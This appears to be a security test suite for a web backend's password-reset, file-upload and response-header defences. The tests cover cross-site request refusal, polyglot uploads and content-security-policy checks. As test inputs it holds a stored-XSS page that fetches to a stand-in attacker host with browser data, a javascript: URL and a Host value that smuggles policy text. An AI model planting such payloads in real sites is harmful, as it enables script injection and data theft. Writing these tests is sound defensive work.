/**
 * What another site, another account or a stored file can make this server do, each against a
 * backend on a data folder of its own, with the one request that should still work beside it.
 */
import assert from 'node:assert/strict';
import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { after, before, describe, test } from 'node:test';

import type { InjectOptions } from 'fastify';

import { createBackend, type Backend } from './app.js';
import { readSettings } from './settings.js';

const EVIL = 'https://evil.example';
/** The origin app.inject's requests are sent to (localhost:80), as a browser on this server's page names it. */
const OWN = 'http://localhost';
/**
 * Eight leading bytes and 24 zeros, 32 in all: enough to be accepted as image/png in the uploads
 * below, with no real picture behind them.
 */
const PNG = Buffer.concat([Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]), Buffer.alloc(24)]);
/**
 * Used twice: alone, as an upload that must be refused, and appended to PNG, as one that is
 * accepted but must not run.
 */
const PAGE = Buffer.from('<!doctype html><script>fetch("https://evil.example/?" + localStorage.length)</script>');

let dir: string;
let backend: Backend;
let count = 0;
/** A new account for each case, so one case's mail or throttle is not another's. */
async function account(): Promise<{ email: string; token: string }> {
  const email = `person${(count += 1)}@x.za`;
  // Calls the auth service directly, so making the account does not depend on the request checks
  // these tests are about.
  return { email, ...(await backend.auth.createAccount(email, 'first-pass')) };
}
/**
 * Mail lands in the outbox because no SMTP address is set. Filtering by recipient keeps the counts
 * right while other cases send mail on the same backend.
 */
const mailsTo = (email: string) => backend.outbox.list().filter((mail) => mail.to === email);
async function resetCode(email: string): Promise<string> {
  await backend.auth.sendReset(email);
  // The code ends at the next & or white space. It stands URL-encoded in the link, so it is
  // decoded before use; a%2Fb would become a/b.
  const code = /[?&]code=([^&\s]+)/.exec(mailsTo(email)[0]?.text ?? '')?.[1];
  assert.ok(code, `a reset mail for ${email}`);
  return decodeURIComponent(code);
}
/**
 * Signs in through the real route; any status but 200 counts as a failed sign-in.
 */
const signsInWith = async (email: string, password: string) =>
  (
    await backend.app.inject({
      method: 'POST',
      url: '/api/auth/signIn',
      payload: { email, password },
    })
  ).statusCode === 200;

before(async () => {
  dir = mkdtempSync(path.join(os.tmpdir(), 'brivanta-attacks-'));
  const webDir = path.join(dir, 'web');
  mkdirSync(path.join(webDir, 'legal'), { recursive: true });
  writeFileSync(path.join(webDir, 'index.html'), '<!doctype html><div id="root"></div><script src="/app.js"></script>');
  writeFileSync(path.join(webDir, 'legal', 'terms.html'), '<!doctype html><h1>Terms</h1>');
  // The two pages are written first because createBackend looks for index.html once, when it
  // decides whether to serve the folder.
  backend = await createBackend({ ...readSettings({}), dataDir: path.join(dir, 'data'), webDir });
});
after(async () => {
  // The databases in this folder must be closed before it is removed.
  await backend.close();
  rmSync(dir, { recursive: true, force: true });
});

describe('requests from other sites are refused with a JSON error', () => {
  const FORM = { 'content-type': 'application/x-www-form-urlencoded' };
  const form = (fields: Record<string, string>) => new URLSearchParams(fields).toString();
  // One row of the table: the test sends what request builds, expects the status, then runs
  // harmless on the same account to see that nothing changed and that the proper request still
  // works.
  interface Attack {
    who: string;
    status: number;
    /** The attack, on a fresh account. */
    request(victim: { email: string; code: () => Promise<string> }): Promise<InjectOptions>;
    /** What the attack would have done, and that the app's own request of the same kind still does it. */
    harmless(victim: { email: string; code: () => Promise<string> }): Promise<void>;
  }
  const noResetMail: Attack['harmless'] = async ({ email }) => {
    // Must be counted before the app's own request, which sends a mail itself. Zero and then
    // exactly one shows both that the refusal sent nothing and that the route works.
    assert.equal(mailsTo(email).length, 0, 'no reset mail was sent');
    const own = await backend.app.inject({
      method: 'POST',
      url: '/api/auth/sendReset',
      headers: { origin: OWN },
      payload: { email },
    });
    assert.equal(own.statusCode, 200);
    assert.equal(mailsTo(email).length, 1);
  };
  /** The password is unchanged, and the same code sent from the reset page itself sets a new one. */
  const passwordKept =
    (own: Record<string, string>): Attack['harmless'] =>
    async ({ email, code }) => {
      // The old password is tried first, since the request after it replaces that password.
      assert.ok(await signsInWith(email, 'first-pass'), 'the password is unchanged');
      const response = await backend.app.inject({
        method: 'POST',
        url: '/api/auth/action',
        headers: { ...own, ...FORM },
        payload: form({ code: await code(), password: 'second-pass' }),
      });
      assert.equal(response.statusCode, 200);
      assert.ok(await signsInWith(email, 'second-pass'), 'the page of this server sets the password');
    };
  // Names this server's page by Referer alone, with no Origin, which the reset page has to accept
  // as well.
  const fromResetPage = { referer: `${OWN}/api/auth/action?mode=resetPassword&code=x` };

  const attacks: Attack[] = [
    {
      who: "another site's form asks for a reset mail",
      status: 403,
      request: async ({ email }) => {
        return {
          method: 'POST',
          url: '/api/auth/sendReset',
          headers: { origin: EVIL, ...FORM },
          payload: form({ email }),
        };
      },
      harmless: noResetMail,
    },
    {
      who: 'a form post naming no page asks for a reset mail',
      status: 415,
      // With neither Origin nor Referer there is no foreign site to refuse; the form type itself
      // is turned down, hence 415 where the row above expects 403.
      request: async ({ email }) => {
        return { method: 'POST', url: '/api/auth/sendReset', headers: FORM, payload: form({ email }) };
      },
      harmless: noResetMail,
    },
    {
      who: "another site's script posts JSON for a reset mail",
      status: 403,
      // An object payload is sent as JSON by inject, so here the content type is acceptable and
      // the Origin alone leads to the 403.
      request: async ({ email }) => ({
        method: 'POST',
        url: '/api/auth/sendReset',
        headers: { origin: EVIL },
        payload: { email },
      }),
      harmless: noResetMail,
    },
    {
      who: "another site's form sets a new password with a code it was given",
      status: 403,
      // The code is a genuine, unused one, so the refusal can only come from where the request
      // says it was sent from.
      request: async ({ code }) => {
        return {
          method: 'POST',
          url: '/api/auth/action',
          headers: { origin: EVIL, ...FORM },
          payload: form({ code: await code(), password: 'taken-over' }),
        };
      },
      harmless: passwordKept({ origin: OWN }),
    },
    {
      who: 'a form post to the reset page from a sandboxed frame (Origin: null)',
      status: 403,
      // Browsers send the literal text null as the Origin of a sandboxed frame; it must count as
      // another site and not as a missing header.
      request: async ({ code }) => {
        return {
          method: 'POST',
          url: '/api/auth/action',
          headers: { origin: 'null', ...FORM },
          payload: form({ code: await code(), password: 'taken-over' }),
        };
      },
      harmless: passwordKept({ origin: OWN }),
    },
    {
      who: "a form post to the reset page from another site's page, without an Origin",
      status: 403,
      // With no Origin to go by, the page named in Referer decides.
      request: async ({ code }) => {
        return {
          method: 'POST',
          url: '/api/auth/action',
          headers: { referer: `${EVIL}/page`, ...FORM },
          payload: form({ code: await code(), password: 'taken-over' }),
        };
      },
      harmless: passwordKept(fromResetPage),
    },
    {
      who: 'a form post to the reset page naming no page at all',
      status: 403,
      // The same headers as the 415 case above, but this route does take forms, as passwordKept
      // shows, so a form that names no page is refused with 403 instead.
      request: async ({ code }) => {
        return {
          method: 'POST',
          url: '/api/auth/action',
          headers: FORM,
          payload: form({ code: await code(), password: 'taken-over' }),
        };
      },
      harmless: passwordKept(fromResetPage),
    },
  ];

  for (const attack of attacks) {
    test(attack.who, async () => {
      const { email } = await account();
      let code: Promise<string> | undefined;
      // The code is fetched only when asked for, because fetching it sends a mail and would spoil
      // the zero count in noResetMail. The promise is kept, so request and harmless get the same
      // code; a second reset could make the first code useless and hide whether the refusal had
      // spent it.
      const victim = { email, code: () => (code ??= resetCode(email)) };
      const response = await backend.app.inject(await attack.request(victim));
      assert.equal(response.statusCode, attack.status);
      assert.equal(typeof response.json().error?.code, 'string');
      await attack.harmless(victim);
    });
  }
});

describe("an account's uploads never become pages of this origin", () => {
  // The payload goes out as raw bytes under whatever type the caller claims, so a test can make
  // the two disagree.
  const put = (token: string, objectPath: string, contentType: string, payload: Buffer) =>
    backend.app.inject({
      method: 'PUT',
      url: `/api/files/${objectPath}`,
      headers: { authorization: `Token ${token}`, 'content-type': contentType },
      payload,
    });
  // inject takes a path, so the origin is cut from the full address; the query stays because it
  // carries the file's token.
  const download = (address: string) =>
    backend.app.inject({ method: 'GET', url: new URL(address).pathname + new URL(address).search });

  // The first two rows send bytes that do not match the type they claim; the other three use names
  // that could clash with files a store keeps for itself.
  for (const [who, name, contentType, bytes] of [
    ['a page sent as a PNG', 'avatar', 'image/png', PAGE],
    ['a PNG sent as a JPEG', 'avatar', 'image/jpeg', PNG],
    ['a picture named as the metadata of another', 'avatar.meta.json', 'image/png', PNG],
    [
      'metadata naming its own type and token',
      'avatar.meta.json',
      'image/png',
      Buffer.from('{"contentType":"text/html","token":"open"}'),
    ],
    ['a picture named as a half-written file', 'avatar.part', 'image/png', PNG],
  ] as const) {
    test(`${who} is refused, and the stored picture is served as it was`, async () => {
      const { email, token } = await account();
      // The good upload comes first. Rows named avatar then aim at that very path, so a refused
      // upload that had already overwritten or removed the file would show in the download below.
      const stored = (await put(token, `${email}/avatar`, 'image/png', PNG)).json().downloadUrl as string;
      const response = await put(token, `${email}/${name}`, contentType, bytes);
      assert.equal(response.statusCode, 400);
      assert.equal(typeof response.json().error?.code, 'string');
      const served = await download(stored);
      assert.equal(served.statusCode, 200);
      assert.equal(served.headers['content-type'], 'image/png');
      assert.deepEqual(served.rawPayload, PNG);
    });
  }

  test('a stored picture is served as its type, never sniffed, and as no page', async () => {
    const { email, token } = await account();
    // Begins as a PNG, so the upload is accepted, yet holds a whole page further on. What keeps a
    // browser from running it is the set of headers checked next.
    const polyglot = Buffer.concat([PNG, PAGE]);
    const served = await download((await put(token, `${email}/avatar`, 'image/png', polyglot)).json().downloadUrl);
    assert.equal(served.headers['content-type'], 'image/png');
    assert.equal(served.headers['x-content-type-options'], 'nosniff');
    assert.match(String(served.headers['content-security-policy']), /\bsandbox\b/);
    // No disposition means the picture is shown in place, not saved; the cross-origin policy below
    // lets pages of another origin embed it.
    assert.equal(served.headers['content-disposition'], undefined);
    assert.equal(served.headers['cross-origin-resource-policy'], 'cross-origin');
  });

  test('a file an older store kept beside its metadata is still served, and a forged page only as a download', async () => {
    const { email } = await account();
    // Written straight to disk, past the upload checks, in the place where the backend roots its
    // file store: data/files, then the owner's address.
    const folder = path.join(dir, 'data', 'files', email);
    mkdirSync(folder, { recursive: true });
    writeFileSync(path.join(folder, 'old.png'), PNG);
    writeFileSync(
      path.join(folder, 'old.png.meta.json'),
      JSON.stringify({ contentType: 'image/png', token: 't1', owner: email }),
    );
    // Here the metadata claims text/html, a state the upload route refuses to create.
    writeFileSync(path.join(folder, 'forged'), PAGE);
    writeFileSync(
      path.join(folder, 'forged.meta.json'),
      JSON.stringify({ contentType: 'text/html', token: 'open', owner: email }),
    );

    const old = await download(`http://localhost/files/${email}/old.png?token=t1`);
    assert.equal(old.statusCode, 200);
    assert.equal(old.headers['content-type'], 'image/png');
    assert.deepEqual(old.rawPayload, PNG);
    // The right path with a wrong token is refused, so the older metadata still guards its file.
    assert.equal((await download(`http://localhost/files/${email}/old.png?token=guess`)).statusCode, 403);

    const forged = await download(`http://localhost/files/${email}/forged?token=open`);
    // Sent as an attachment, the page is saved and not opened on this origin, even though its
    // token is right.
    assert.equal(forged.headers['content-disposition'], 'attachment');
    assert.equal(forged.headers['x-content-type-options'], 'nosniff');
    assert.match(String(forged.headers['content-security-policy']), /\bsandbox\b/);
    // Its metadata, token and all, is no file anyone can download.
    assert.equal((await download(`http://localhost/files/${email}/forged.meta.json?token=open`)).statusCode, 400);
  });
});

// The rows cover different sources of an answer: static files, the fallback to index.html, pages
// made by routes and JSON errors. A header set in only one of those places would fail some row.
describe('every page carries the security headers', () => {
  for (const [what, url] of [
    ["the app's page", '/'],
    ['a scene address that opens the app', '/some/scene'],
    ['a static page', '/legal/terms.html'],
    ["the e-mailed links' page", '/api/auth/action?mode=verifyEmail&code=nothing'],
    ['the outbox', '/dev/mail'],
    ['a JSON answer', '/api/nothing-here'],
  ] as const) {
    test(what, async () => {
      const { headers } = await backend.app.inject({ method: 'GET', url });
      const policy = String(headers['content-security-policy']);
      // Returns the sources of one directive. For "script-src 'self'; object-src 'none'" and the
      // name object-src it gives ["'none'"]. The name must stand at the start or after a
      // semicolon, and a directive that is absent gives undefined, which fails the comparisons
      // below.
      const directive = (name: string) =>
        new RegExp(`(?:^|;)\\s*${name} ([^;]*)`).exec(policy)?.[1]?.split(' ').filter(Boolean);
      assert.deepEqual(directive('script-src'), ["'self'"]);
      assert.deepEqual(directive('object-src'), ["'none'"]);
      assert.deepEqual(directive('frame-ancestors'), ["'self'"]);
      assert.deepEqual(directive('base-uri'), ["'self'"]);
      // inject sends localhost:80 as the Host by default, and the socket's address is expected to
      // be built from it.
      assert.ok(directive('connect-src')?.includes('ws://localhost:80'), policy);
      assert.equal(headers['x-content-type-options'], 'nosniff');
      assert.equal(headers['x-frame-options'], 'SAMEORIGIN');
      assert.equal(headers['referrer-policy'], 'same-origin');
      // These requests are plain HTTP, where browsers ignore this header, so it should be absent.
      assert.equal(headers['strict-transport-security'], undefined);
    });
  }

  test("each Host and kind of page keeps its own policy: the PayPal stand-in's pages alone run inline scripts", async () => {
    const policyOf = async (url: string, host: string) => {
      const { headers } = await backend.app.inject({ method: 'GET', url, headers: { host } });
      return String(headers['content-security-policy']);
    };
    // The first host comes back as the third, so a policy remembered from phone.example:8080 and
    // reused for the wrong Host would fail the last round.
    for (const host of ['localhost:80', 'phone.example:8080', 'localhost:80']) {
      // The order does not exist, so the looser policy has to follow from the kind of address and
      // not from a page being found.
      assert.match(await policyOf('/pay/paypal/NOSUCHORDER', host), /script-src 'self' 'unsafe-inline';/);
      const page = await policyOf('/', host);
      assert.match(page, /script-src 'self';/);
      assert.match(page, new RegExp(`connect-src 'self' ws://${host} wss://${host}[ ;]`));
    }
    // A space or semicolon copied from the Host would end the source or the directive and let the
    // sender write policy of their own, so no socket address may be built from such a value.
    assert.doesNotMatch(await policyOf('/', 'bad host;'), /ws:\/\//);
  });

  test('the addresses the app was built to reach are allowed, a tile server with any of its hosts', () => {
    const { pageSources } = readSettings({
      EXPO_PUBLIC_MAP_TILES_URL: 'https://{s}.tile.example.org/{z}/{x}/{y}.png',
      EXPO_PUBLIC_MAPS_BASE_URL: 'https://maps.example.com/',
      EXPO_PUBLIC_TERMS_URL: 'https://example.co.za/terms',
      EXPO_PUBLIC_CATALOGUE_PICTURES_URL: 'javascript:alert(1)',
    });
    // The javascript: address appears in no list, because only web origins may enter the policy.
    // The terms page is allowed in frames only, the tiles as pictures only.
    assert.deepEqual(pageSources, {
      connect: ['https://maps.example.com'],
      img: ['https://maps.example.com', 'https://*.tile.example.org'],
      frame: ['https://example.co.za'],
    });
  });
});
